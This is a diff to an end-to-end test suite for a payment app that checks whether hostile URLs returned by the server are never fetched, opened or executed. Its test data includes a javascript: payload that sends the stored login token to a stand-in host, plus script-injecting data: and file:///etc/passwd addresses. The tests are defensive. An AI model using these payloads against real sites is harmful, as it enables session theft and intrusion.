@@ -7,6 +7,7 @@ import { AnticipationPage } from '../pages/AnticipationPage';
 import { CapturePage } from '../pages/CapturePage';
 import { HomePage } from '../pages/HomePage';
 import { SalesFormPage } from '../pages/SalesFormPage';
+import { SalesReceiptPage } from '../pages/SalesReceiptPage';
 import { ServicesPage } from '../pages/ServicesPage';
 import { StatementPage } from '../pages/StatementPage';
 import { SupportPage } from '../pages/SupportPage';
@@ -381,14 +382,17 @@ const ROWS: Row[] = [
     reach: openServices,
     trigger: (page) => new ServicesPage(page).tile('Contrato').click(),
     missing: {},
-    // The file is fetched as a plain page: a refusal cannot be read, any success is saved, a
-    // fetch the page cannot read opens the address in a page of its own, and it has no time-out.
+    // The file is fetched as a plain page: a refusal cannot be read, a body that is not a PDF
+    // is not saved, a transfer ends with the call time-out, and a fetch the page cannot read
+    // opens the address in a page of its own.
     outcomes: {
       '500 resposta': { dialog: SAVE_FAILURE },
       '500 bare': { dialog: SAVE_FAILURE },
+      'HTML 200': { dialog: SAVE_FAILURE },
       'HTML 502': { dialog: SAVE_FAILURE },
+      'field missing': { dialog: SAVE_FAILURE },
       drop: { quiet: true },
-      stall: { quiet: true },
+      stall: { dialog: SAVE_FAILURE },
     },
   },
   {
@@ -710,6 +714,124 @@ describe('fault matrix', { concurrency: WORKERS }, () => {
     for (const kind of KINDS) {
       test(`${row.label ?? row.endpoint} × ${kind}`, () =>
         withWorker((worker) => runCell(worker, row, kind)));
+    }
+  }
+});
+
+// ---------------------------------------------------------------------------------------------
+// Addresses in answers. An address an answer hands the app (the contract's `url`, the receipt's
+// `comprovante`) that is not an absolute web address is never fetched, opened or shared: no
+// request leaves for another address, no script of it runs (no dialog, no page error) and no
+// window opens. The contract says it could not be saved and takes a press again; the receipt's
+// icons do nothing.
+
+const HOSTILE_ADDRESSES: [name: string, url: string][] = [
+  [
+    'javascript:',
+    "javascript:fetch('https://fora.example/?t='+localStorage.getItem('@LumevaStore:token'))",
+  ],
+  [' JavaScript: with capitals', '  JavaScript:alert(document.domain)'],
+  ['data:', 'data:text/html,<script>alert(document.domain)</script>'],
+  ['vbscript:', 'vbscript:msgbox(1)'],
+  ['file:', 'file:///etc/passwd'],
+  ['blob:', 'blob:https://fora.example/5f1c2b7e'],
+  ['intent:', 'intent://fora.example/#Intent;scheme=https;end'],
+  ['relative', 'contratos/contrato_rede_lumeva.pdf'],
+  ['scheme-relative', '//fora.example/contrato_rede_lumeva.pdf'],
+];
+
+type AddressRow = {
+  label: string;
+  reach: (page: Page) => Promise<void>;
+  /** The fault that puts the address into the answer. */
+  faults: (url: string) => Record<string, Fault>;
+  trigger: (page: Page) => Promise<void>;
+  /** What the screen shows and does after the trigger. */
+  settle: (page: Page, worker: WorkerSandbox) => Promise<void>;
+};
+
+const ADDRESS_ROWS: AddressRow[] = [
+  {
+    label: 'app_2506 url',
+    reach: openServices,
+    faults: (url) => ({ app_2506: { status: 200, body: { url } } }),
+    trigger: (page) => new ServicesPage(page).tile('Contrato').click(),
+    settle: async (page, worker) => {
+      const alert = page.getByRole('alert').filter({ visible: true });
+      await alert.getByText(SAVE_FAILURE, { exact: true }).waitFor({ timeout: 8000 });
+      await alert.getByText('OK, Entendi!', { exact: true }).click();
+      await new ServicesPage(page).tile('Contrato').click();
+      await alert.getByText(SAVE_FAILURE, { exact: true }).waitFor({ timeout: 8000 });
+      assert.equal((await worker.requests('app_2506')).length, 2);
+    },
+  },
+  {
+    label: 'app_1107 comprovante',
+    reach: (page) => fillSale(page),
+    faults: (comprovante) => ({
+      app_1107: {
+        status: 200,
+        body: {
+          nome: 'AUTO POSTO SERRA AZUL',
+          doc_identifica: '**** **** **** 1111',
+          valor_compra: '150,00',
+          parcelas: '2',
+          nsu: '800000017',
+          data_venda: '05/01/2026 14:32',
+          comprovante,
+        },
+      },
+    }),
+    trigger: sendPassword,
+    settle: async (page) => {
+      const receipt = new SalesReceiptPage(page);
+      // The receipt follows the success notice's 3 s.
+      await receipt.title().waitFor({ timeout: 8000 });
+      await receipt.open();
+      await receipt.share();
+      // Long enough for a dialog to open.
+      await page.waitForTimeout(600);
+      const alerts = await page.getByRole('alert').filter({ visible: true }).allInnerTexts();
+      assert.deepEqual(alerts, [], 'the receipt reported something');
+    },
+  },
+];
+
+async function runAddressCell(worker: WorkerSandbox, row: AddressRow, url: string) {
+  await worker.reset();
+  const context = await worker.newContext(browser, session);
+  const page = await context.newPage();
+  const appOrigin = new URL(APP_URL).origin;
+  const errors: string[] = [];
+  const escaped: string[] = [];
+  page.on('pageerror', (error) => errors.push(String(error)));
+  context.on('request', (request) => {
+    if (!request.url().startsWith(`${appOrigin}/`)) escaped.push(`request ${request.url()}`);
+  });
+  context.on('page', (opened) => escaped.push(`window ${opened.url()}`));
+  page.on('dialog', (dialog) => {
+    if (dialog.type() !== 'beforeunload') escaped.push(`${dialog.type()} ${dialog.message()}`);
+    void dialog.dismiss();
+  });
+  try {
+    await page.goto(APP_URL);
+    await row.reach(page);
+    await worker.setFaults(row.faults(url));
+    await row.trigger(page);
+    await row.settle(page, worker);
+    assert.deepEqual(escaped, []);
+    await assertNoSpinnerLeft(page);
+    assert.deepEqual(errors, []);
+  } finally {
+    await context.close();
+  }
+}
+
+describe('fault matrix: addresses in answers', { concurrency: WORKERS }, () => {
+  for (const row of ADDRESS_ROWS) {
+    for (const [name, url] of HOSTILE_ADDRESSES) {
+      test(`${row.label} × ${name}`, () =>
+        withWorker((worker) => runAddressCell(worker, row, url)));
     }
   }
 });
